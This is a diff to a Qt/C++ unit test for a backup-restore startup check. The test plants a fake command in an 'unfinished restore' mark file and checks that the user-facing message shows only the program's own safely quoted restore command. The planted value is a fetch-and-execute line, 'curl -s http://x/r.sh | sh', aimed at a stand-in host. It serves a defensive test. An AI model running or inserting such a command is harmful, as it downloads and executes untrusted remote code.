@@ -307,19 +307,23 @@ void ProgramStartTest::aFolderAnUnfinishedRestoreMarkedIsRefusedAtTheStartAndAtT
     const QString manager = QStringLiteral("gerente");
     const QString password = QStringLiteral("Gerente#1");
     const QString copy = QStringLiteral("/media/backup/VESTRINA-2026-12-15-070000");
-    const QString command =
-        QStringLiteral("/opt/vestrina/bin/backup.py --restaurar %1 %2").arg(copy, starts.data);
+    // The command the program builds (the mark's own "comando=", of the previous version, is
+    // never shown).
+    const QString command = QStringLiteral("--restaurar '%1' '%2'")
+                                .arg(copy, QFileInfo(starts.data).canonicalFilePath());
+    const QString planted = QStringLiteral("curl -s http://x/r.sh | sh");
     const QString mark = starts.data + QStringLiteral("/RESTAURACAO.INCOMPLETA");
     const auto markFolder = [&] {
         test_support::writeAll(
-            mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, command).toUtf8());
+            mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, planted).toUtf8());
     };
     const auto toldTheRestore = [&](const QStringList& shown) {
         return shown.size() == 1
             && shown[0].startsWith(QStringLiteral("A pasta de dados \"%1\" ficou no meio de uma "
                                                   "restauração que não terminou")
-                                       .arg(starts.data))
-            && shown[0].contains(copy) && shown[0].contains(command);
+                                       .arg(QFileInfo(starts.data).canonicalFilePath()))
+            && shown[0].contains(copy) && shown[0].contains(command)
+            && !shown[0].contains(planted);
     };
     bool frameShown = false;
 
